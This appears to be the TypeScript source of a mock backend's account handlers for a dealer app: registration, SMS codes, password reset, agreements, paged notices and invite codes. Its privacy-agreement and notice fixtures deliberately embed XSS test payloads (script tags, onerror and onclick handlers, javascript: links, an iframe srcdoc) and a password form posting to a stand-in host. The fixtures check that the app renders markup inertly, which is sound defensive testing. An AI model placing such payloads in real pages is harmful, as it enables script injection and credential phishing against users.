// Registration, password recovery, SMS codes, the agreements, notices and the invitation code.
import { done, need, ok, on, refuse, signedIn, type Handler } from '../core';
import {
  forgetPassword,
  phoneCode,
  privacyAgreement,
  register,
  registerAgreement,
  verifyPhoneCode,
} from '@/api/sign-in';
import { noticeInfo, notices, shareCode } from '@/api/home';
import type { Account, State } from '../state';
import { checkCode, endSessions, issueCode } from '../guard';
import { daysAgo, minuteText } from '../demo-dates';

/**
 * `content` is HTML and goes out only with a single notice; the list leaves it out. `description`
 * may be empty.
 */
export interface Notice {
  id: number;
  title: string;
  description: string;
  addtime: string;
  content: string;
}

/** The account area's part of the stand-in's state. */
export interface AccountArea {
  /** Operator codes a new dealer may register under. */
  operatorCodes: string[];
  /**
   * Both agreements are HTML and are served without a session, since they are read before an
   * account exists.
   */
  registerAgreement: string;
  privacyAgreement: string;
  /** Newest first. */
  notices: Notice[];
}

export const OPERATOR_CODE = 'YY0001';

const REGISTER_AGREEMENT =
  '<h3>Corvel 用户注册协议</h3>' +
  '<p>欢迎注册 Corvel。请您在注册前仔细阅读本协议，<strong>注册即表示您同意本协议的全部条款</strong>。</p>' +
  '<h4>一、账号</h4><p>您应使用本人手机号注册，并妥善保管账号与密码。</p>' +
  '<h4>二、运营商编码</h4><p>运营商编码由您所在区域的运营商提供，用于关联服务网点。</p>' +
  '<h4>三、企业认证</h4><p>注册后须完成企业认证方可使用采购、订单等功能。</p>';

// The privacy agreement carries the kinds of markup a careless editor lets through: the app must show its
// text and run none of it.
const PRIVACY_AGREEMENT =
  '<h3>Corvel 隐私协议</h3>' +
  '<p>我们重视您的隐私。本协议说明我们如何收集、使用和保护您的个人信息。</p>' +
  '<script>window.__agreementScriptRan = "script"; alert("script");</script>' +
  '<h4>一、我们收集的信息</h4>' +
  '<p onclick="window.__agreementScriptRan = \'onclick\'">手机号、门店名称、收货地址及订单信息。</p>' +
  '<img src="missing-privacy.png" onerror="window.__agreementScriptRan = \'onerror\'; alert(\'img\')" alt="">' +
  '<h4>二、信息的使用</h4>' +
  '<p>仅用于提供订单、配送和售后服务，<a href="javascript:window.__agreementScriptRan=\'link\'">详见说明</a>。</p>' +
  '<iframe srcdoc="<script>parent.__agreementScriptRan = \'iframe\'</script>"></iframe>' +
  '<svg><script>window.__agreementScriptRan = "svg"</script></svg>' +
  '<form action="https://example.invalid/collect"><input name="pwd" placeholder="请输入密码"></form>' +
  '<h4>三、联系我们</h4><p>如有疑问，请联系客服。</p>';

/**
 * Pairs of title and summary. With an empty summary the notice has an empty description, and its
 * content uses the title instead.
 */
const NOTICE_TOPICS = [
  ['春节期间配送安排', '春节期间前置仓配送时间调整，请提前备货。'],
  ['新品上架：全季节轮胎', ''],
  ['平台服务费调整通知', '自下月起部分品类服务费调整。'],
  ['系统升级维护公告', '本周六凌晨进行系统升级，期间暂停下单。'],
  ['优惠券使用说明', '满减优惠券可在采购结算时使用。'],
];

/** One notice every four days, the newest this morning. */
function seedNotices(now = Date.now()): Notice[] {
  const out: Notice[] = [];
  // Counting down puts the newest first, the order the list is paged in. Notice 27 is dated today,
  // 26 four days ago and 1 is 104 days back; topics repeat every five, so 27 takes index 2.
  for (let i = 27; i >= 1; i--) {
    const [topic, summary] = NOTICE_TOPICS[i % NOTICE_TOPICS.length];
    out.push({
      id: i,
      title: `第${i}期 ${topic}`,
      description: summary,
      addtime: minuteText(daysAgo(now, (27 - i) * 4, 9, 30)),
      content:
        `<p>各位经销商：</p><p>${summary || topic}。</p>` +
        `<p><strong>第${i}期公告</strong>，如有疑问请联系客服。</p>` +
        (i === 25
          ? '<img src="static/images/notice-25.png" alt="" onerror="window.__noticeScriptRan = 1">'
          : ''),
    });
  }
  return out;
}

/**
 * Notice dates are worked out from the clock at this call, so they age if the state is kept for
 * days.
 */
export function seedAccountArea(): AccountArea {
  return {
    operatorCodes: [OPERATOR_CODE, 'YY0002'],
    registerAgreement: REGISTER_AGREEMENT,
    privacyAgreement: PRIVACY_AGREEMENT,
    notices: seedNotices(),
  };
}

/**
 * Eleven digits starting with 1 and nothing else: spaces or a country prefix are refused.
 */
const MOBILE = /^1[0-9]{10}$/;

/**
 * Gives a list because one mobile may belong to several accounts; it is empty when there are none,
 * so callers test its length.
 */
function registered(state: State, mobile: string): Account[] {
  return state.accounts.filter((a) => a.mobile === mobile);
}

/**
 * Handlers return a refusal as an envelope. A SessionEnded or MissingField thrown on the way is
 * left to dispatch, which turns it into code -2001 or status 400.
 */
export const accountHandlers: Record<string, Handler> = {
  ...on(phoneCode, ({ fields }, state) => {
    need(fields, 'phone', 'type');
    // Called for its check alone: 'bind' needs a session, while 'reg' and 'forget' are asked for
    // by people who are not signed in.
    if (fields.type === 'bind') signedIn(state, fields);
    const { phone, type } = fields;
    if (!MOBILE.test(phone)) return refuse('手机号格式不正确');
    if (type === 'reg' && registered(state, phone).length) return refuse('该手机号已注册');
    if (type === 'forget' && !registered(state, phone).length) return refuse('该手机号未注册');
    // Must come before issueCode, which makes the type part of the key the code is stored under.
    if (type !== 'reg' && type !== 'forget' && type !== 'bind') return refuse('验证码类型错误');
    // The gap is kept per phone and not per type: a 'forget' request 20 seconds after a 'bind' one
    // is refused for another 40.
    const sent = issueCode(state.guard, type, phone);
    if ('refusal' in sent) return refuse(sent.refusal);
    // The code is shown on the console only; the answer to the client just confirms the sending.
    console.log(`[stand-in] SMS code for ${phone} (${type}): ${sent.code}`);
    return done('验证码已发送');
  }),

  ...on(register, ({ fields }, state) => {
    need(fields, 'shop_code', 'mobile', 'code', 'password', 'confirm_password', 'is_argee');
    const { mobile, code, password } = fields;
    if (!MOBILE.test(mobile)) return refuse('手机号格式不正确');
    if (fields.is_argee !== '1') return refuse('请同意注册协议');
    // Checked without using it up, so a later refusal, such as a password that is too short, lets
    // the user correct the form and send the same code again. A wrong code still counts as a try.
    const wrong = checkCode(state.guard, 'reg', mobile, code, false);
    if (wrong) return refuse(wrong);
    if (!state.account.operatorCodes.includes(fields.shop_code)) return refuse('运营商编码不存在');
    if (password.length < 6) return refuse('密码不能少于6位');
    if (password !== fields.confirm_password) return refuse('两次密码输入不一致');
    if (registered(state, mobile).length) return refuse('该手机号已注册');
    // Every check has passed, so the code is now used up and cannot register a second time.
    checkCode(state.guard, 'reg', mobile, code, true);
    // Takes the current number and moves the counter on, so the next registration gets a different
    // uid.
    const uid = state.nextUid++;
    state.accounts.push({
      uid,
      type: 1,
      mobile,
      password,
      name: `新商户${mobile.slice(-4)}`,
      realname: '',
      phone: mobile,
      user_pic_url: 'static/images/avatar.png',
      is_business: 2,
      is_admin_add: 0,
      auth_status: 0,
      roles: {},
    });
    return done('注册成功，请登录');
  }),

  ...on(verifyPhoneCode, ({ fields }, state) => {
    need(fields, 'phone', 'type', 'code');
    // The code stays valid after a right answer, because forgetPassword asks for it again. An
    // unknown type needs no check of its own: no code is stored under its key, so it gets the
    // wrong-code answer.
    const wrong = checkCode(state.guard, fields.type, fields.phone, fields.code, false);
    if (wrong) return refuse(wrong);
    return done('验证成功');
  }),

  ...on(forgetPassword, ({ fields }, state) => {
    need(fields, 'phone', 'new_password', 're_password', 'code');
    const { phone, code } = fields;
    // The kind is fixed here, so a code sent for 'reg' or 'bind' is stored under another key and
    // does not open a reset.
    const wrong = checkCode(state.guard, 'forget', phone, code, false);
    if (wrong) return refuse(wrong);
    const accounts = registered(state, phone);
    if (!accounts.length) return refuse('该手机号未注册');
    if (fields.new_password.length < 6) return refuse('密码不能少于6位');
    if (fields.new_password !== fields.re_password) return refuse('两次密码输入不一致');
    checkCode(state.guard, 'forget', phone, code, true);
    // A new password ends every session the account had, wherever it was signed in.
    for (const a of accounts) {
      // The new password goes to every account under this mobile, and sessions are ended by uid,
      // so each account needs its own call.
      a.password = fields.new_password;
      endSessions(state, a.uid);
    }
    return done('密码修改成功');
  }),

  ...on(registerAgreement, (_input, state) => ok({ agree_content: state.account.registerAgreement })),

  ...on(privacyAgreement, (_input, state) => ok({ value: state.account.privacyAgreement })),

  ...on(notices, ({ fields }, state) => {
    // Comes before `need`, so an ended session is reported as such even when paging fields are
    // missing too.
    signedIn(state, fields);
    need(fields, 'offset', 'limit');
    // Text that is no number, or 0, gives 20; -3 is raised to 1 and 80 is cut to 50.
    const size = Math.min(50, Math.max(1, Math.floor(Number(fields.limit)) || 20));
    // `offset` counts pages, not rows: offset 2 with limit 10 gives rows 20 to 29. Bad or negative
    // values mean the first page, and a page past the end is an empty list.
    const at = Math.max(0, Math.floor(Number(fields.offset)) || 0);
    const rows = state.account.notices.slice(at * size, (at + 1) * size);
    return ok(rows.map(({ id, title, description, addtime }) => ({ id, title, description, addtime })));
  }),

  ...on(noticeInfo, ({ fields }, state) => {
    signedIn(state, fields);
    need(fields, 'id');
    // Ids are numbers and fields are text, so they are compared as text: '7' finds notice 7, '07'
    // does not.
    const n = state.account.notices.find((x) => String(x.id) === fields.id);
    if (!n) return refuse('公告不存在', 0);
    return ok({ title: n.title, content: n.content });
  }),

  ...on(shareCode, ({ fields }, state) => {
    const a = signedIn(state, fields);
    // Derived from the uid, so it is the same on each call and nothing is stored: uid 7 gives
    // CV000007. Padding does not cut, so a uid longer than six digits stays whole.
    const code = `CV${String(a.uid).padStart(6, '0')}`;
    return ok({
      code,
      share_code: `static/images/invite-qr-${a.uid}.png`,
      // The image that is shared, as a full address of its own (the app passes it on unchanged).
      share_two_code: `/static/images/invite-poster-${a.uid}.png`,
    });
  }),
};
